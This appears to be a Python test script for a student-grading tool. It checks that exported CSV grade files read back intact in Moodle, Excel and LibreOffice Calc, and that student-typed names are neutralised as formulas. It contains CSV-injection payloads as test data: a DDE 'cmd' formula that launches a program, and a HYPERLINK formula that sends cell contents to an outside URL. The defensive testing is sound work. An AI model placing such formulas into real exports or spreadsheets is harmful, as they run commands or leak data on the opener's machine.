#!/usr/bin/env python3
# SPDX-License-Identifier: GPL-3.0-or-later
"""veltara-report's CSV files read back as the programs that open them read
them, for a class file in each separator a spreadsheet writes:

- as Moodle's grade import reads the grades (a byte-order mark dropped, then
  Python's csv module, the reader behind many a gradebook import script):
  every key cell that a spreadsheet would not run comes back exactly as the
  answers gave it (the gradebook matches on it), Grade and Percent are
  numbers, the feedback one line, and no row that gave no exercise reaches
  the grades;
- as Excel reads a CSV: UTF-8 only when a byte-order mark comes first, else
  the machine's code page, so the mark must be there for the Cyrillic names;
- as LibreOffice Calc opens it (headless, converted to ODS): no cell of the
  grades, the unmatched rows or the answer key is a formula, whatever the
  students typed. A file written without the guard is converted first, so a
  LibreOffice that stopped evaluating formulas would show here, not pass.

    grades_read_back.py VELTARA_REPORT
"""
import csv
import io
import re
import shutil
import subprocess
import sys
import tempfile
import zipfile
from pathlib import Path

BOM = b"\xef\xbb\xbf"

# Keys a gradebook holds: a name with the separator and quotes in it, an
# e-mail, an ID with leading zeros that must stay text, Cyrillic.
STUDENTS = [
    # faculty number, name, e-mail, ID, Bn, T
    ("30861", 'Petrov, Ivan "Vanko"', "ivan@uni.bg", "00123", "13,51", "4,614"),
    ("30862", "Мария Иванова; II курс", "maria@uni.bg", "00124", "", "−4,6"),
    ("12ab", "Nobody", "nobody@uni.bg", "00125", "1", "2"),
    ("30865", "Ана\tТаб", "ana@uni.bg", "0042", "5.821", "9.228"),
]
# Names a spreadsheet would run, each on a graded row of its own (30871…),
# and one whole line that gives no exercise, for the unmatched file.
HOSTILE = [
    "=cmd|' /C calc'!A0",
    "+SUM(1+1)",
    "@SUM(1)",
    "-2+3+cmd|x",
    "\t=1+1",
    '=HYPERLINK("http://x?x="&A1,"y")',
    "=1+2",
]
HOSTILE_STUDENTS = [(str(30871 + i), name, f"s{i}@uni.bg", f"-{i}", "13,51", "") for i, name in enumerate(HOSTILE)]
UNMATCHED_HOSTILE = ("=1+2", "=HYPERLINK(\"http://x\")", "x@uni.bg", "1", "", "")
HEADER = ["Факултетен номер", "Name", "Email address", "ID number", "Bn", "T(max/min)"]
SEPARATORS = {",": "comma", ";": "semicolon", "\t": "tab"}
# LibreOffice's CSV filter options: separator, text delimiter ("), UTF-8 (76), first line.
INFILTER = {",": "CSV:44,34,76,1", ";": "CSV:59,34,76,1", "\t": "CSV:9,34,76,1"}
FORMULA = re.compile(r'table:formula="([^"]*)"')


def fail(message):
    print("FAIL: " + message, file=sys.stderr)
    sys.exit(1)


def as_moodle_reads(path, separator):
    """Moodle's csv_import_reader: the mark trimmed, then fgetcsv."""
    data = path.read_bytes()
    if data.startswith(BOM):
        data = data[len(BOM):]
    return list(csv.reader(io.StringIO(data.decode("utf-8"), newline=""), delimiter=separator))


def as_excel_reads(path, separator):
    """Excel on a Windows machine: UTF-8 after a mark, else the code page."""
    data = path.read_bytes()
    text = data[len(BOM):].decode("utf-8") if data.startswith(BOM) else data.decode("cp1252", errors="replace")
    return list(csv.reader(io.StringIO(text, newline=""), delimiter=separator))


class Calc:
    """LibreOffice Calc, headless, with a profile of its own so that tests run side by side."""

    def __init__(self, folder):
        self.folder = folder
        self.profile = (folder / "profile").as_uri()

    def formulas(self, csv_files, separator):
        """Each file converted to ODS: its cells' formulas, and its cells' texts."""
        out = self.folder / "ods"
        run = subprocess.run(
            ["soffice", f"-env:UserInstallation={self.profile}", "--headless", f"--infilter={INFILTER[separator]}",
             "--convert-to", "ods", "--outdir", str(out), *map(str, csv_files)],
            capture_output=True, timeout=120)
        results = {}
        for csv_file in csv_files:
            ods = out / (csv_file.stem + ".ods")
            if run.returncode != 0 or not ods.exists():
                fail(f"LibreOffice did not convert {csv_file.name}: {run.stderr.decode()}")
            content = zipfile.ZipFile(ods).read("content.xml").decode()
            results[csv_file.name] = FORMULA.findall(content)
        return results


def write_answers(path, separator, rows):
    answers = io.StringIO()
    writer = csv.writer(answers, delimiter=separator, lineterminator="\r\n")
    writer.writerow(HEADER)
    writer.writerows(rows)
    path.write_bytes(BOM + answers.getvalue().encode())


def check_the_guard_is_needed(calc, folder):
    """Without the "'", LibreOffice runs the cells: the check below can see a formula."""
    bare = folder / "unguarded.csv"
    bare.write_bytes(b"faculty_number,Name\r\n30871,=1+2\r\n30872,\"=HYPERLINK(\"\"http://x?x=\"\"&A1,\"\"y\"\")\"\r\n")
    formulas = calc.formulas([bare], ",")["unguarded.csv"]
    if len(formulas) != 2:
        fail(f"LibreOffice made {formulas} of an unguarded file, not two formulas: the check would see nothing")


def check_grades(report, calc, folder, separator):
    name = SEPARATORS[separator]
    # Named apart, as Calc's ODS files are named by the CSV's stem.
    grades_file, unmatched_file = folder / f"grades-{name}.csv", folder / f"unmatched-{name}.csv"
    write_answers(folder / "answers.csv", separator, STUDENTS + HOSTILE_STUDENTS + [UNMATCHED_HOSTILE])
    run = subprocess.run(
        [report, "--grade", str(folder / "answers.csv"), "--grades", str(grades_file),
         "--unmatched", str(unmatched_file), "--language", "en"],
        capture_output=True, env={"LC_ALL": "C"})
    if run.returncode != 0:
        fail(f"{name}: exit {run.returncode}: {run.stderr.decode()}")
    stderr = run.stderr.decode()
    for file, found in calc.formulas([grades_file, unmatched_file], separator).items():
        if found:
            fail(f"{name}: LibreOffice reads {found} in {file} as formulas")

    if not grades_file.read_bytes().startswith(BOM):
        fail(f"{name}: the grades file does not start with a byte-order mark")
    if as_excel_reads(grades_file, separator) != as_moodle_reads(grades_file, separator):
        fail(f"{name}: Excel would read the grades otherwise than Moodle")
    grades = as_moodle_reads(grades_file, separator)
    if grades[0] != HEADER[:4] + ["Grade", "Percent", "Feedback"]:
        fail(f"{name}: header {grades[0]}")
    expected = [s for s in STUDENTS if s[0] != "12ab"]
    if [row[:4] for row in grades[1:len(expected) + 1]] != [list(s[:4]) for s in expected]:
        fail(f"{name}: keys {[row[:4] for row in grades[1:]]}")
    # The hostile keys: each with its "'", named on the terminal by line and column.
    hostile_rows = grades[len(expected) + 1:]
    # The ID numbers -0, -1, … are whole numbers: they stay as they are.
    if [row[:4] for row in hostile_rows] != [[s[0], "'" + s[1], s[2], s[3]] for s in HOSTILE_STUDENTS]:
        fail(f"{name}: hostile keys {[row[:4] for row in hostile_rows]}")
    for i, student in enumerate(HOSTILE_STUDENTS):
        line = len(STUDENTS) + 2 + i
        shown = student[1].replace("\t", "\\t")
        if f"line {line}, column 'Name': '{shown}' would run as a formula" not in stderr:
            fail(f"{name}: the terminal does not name line {line}'s name: {stderr}")
    for row in grades[1:]:
        grade, percent, feedback = float(row[4]), float(row[5]), row[6]
        if not 0 <= grade <= 2 or not 0 <= percent <= 100 or not feedback or "\n" in feedback:
            fail(f"{name}: row {row}")
    if grades[1][4:6] != ["2", "100"] or grades[1][6] != "all right":
        fail(f"{name}: the right student got {grades[1][4:]}")
    if grades[3][6] != "Bn: wrong — the sign of τxy is flipped; T: wrong — T(max/min) is the radius of " \
                       "Mohr's circle, not its diameter":
        fail(f"{name}: feedback {grades[3][6]!r}")

    if not unmatched_file.read_bytes().startswith(BOM):
        fail(f"{name}: the unmatched file does not start with a byte-order mark")
    unmatched = as_excel_reads(unmatched_file, separator)
    if unmatched[0] != ["line", "reason", "text"] or len(unmatched) != 3 or unmatched[1][0] != "4" \
            or "'12ab' is not a valid faculty number" not in unmatched[1][1] \
            or not unmatched[1][2].startswith("12ab") or not unmatched[2][2].startswith("'=1+2" + separator):
        fail(f"{name}: unmatched {unmatched}")

    print(f"{name}: {len(grades) - 1} graded, {len(unmatched) - 1} unmatched, read back intact, no formula in Calc")


def check_answer_key(report, calc, folder):
    numbers = "30861\n" + "".join(cell + "\n" for cell in HOSTILE)
    run = subprocess.run([report, "--answer-key"], input=numbers.encode(), capture_output=True, env={"LC_ALL": "C"})
    if run.returncode != 0:
        fail(f"answer key: exit {run.returncode}: {run.stderr.decode()}")
    (folder / "key.csv").write_bytes(run.stdout)
    key = list(csv.reader(io.StringIO(run.stdout.decode(), newline="")))
    # A negative value stays a number for the spreadsheet to compute with.
    if key[1][0] != "30861" or not key[1][6].startswith("-3.313") or [row[0] for row in key[2:]] != [
            "'" + cell for cell in HOSTILE]:
        fail(f"answer key: {key}")
    if run.stderr.decode().count("would run as a formula") != len(key) - 2:
        fail(f"answer key: the terminal does not name each neutralised line: {run.stderr.decode()}")
    found = calc.formulas([folder / "key.csv"], ",")["key.csv"]
    if found:
        fail(f"answer key: LibreOffice reads {found} as formulas")
    number_cells = calc_numbers(folder / "ods" / "key.ods")
    if number_cells < 8:
        fail(f"answer key: LibreOffice reads only {number_cells} of 30861's numbers as numbers")
    print(f"answer key: {len(key) - 2} lines neutralised, no formula in Calc, the values still numbers")


def calc_numbers(ods):
    content = zipfile.ZipFile(ods).read("content.xml").decode()
    return content.count('office:value-type="float"')


def main():
    report = sys.argv[1]
    if shutil.which("soffice") is None:
        fail("no soffice: ./dev test installs libreoffice-calc-nogui")
    with tempfile.TemporaryDirectory() as work:
        work = Path(work)
        calc = Calc(work)
        check_the_guard_is_needed(calc, work)
        for separator in SEPARATORS:
            folder = work / SEPARATORS[separator]
            folder.mkdir()
            check_grades(report, calc, folder, separator)
        check_answer_key(report, calc, work)


main()
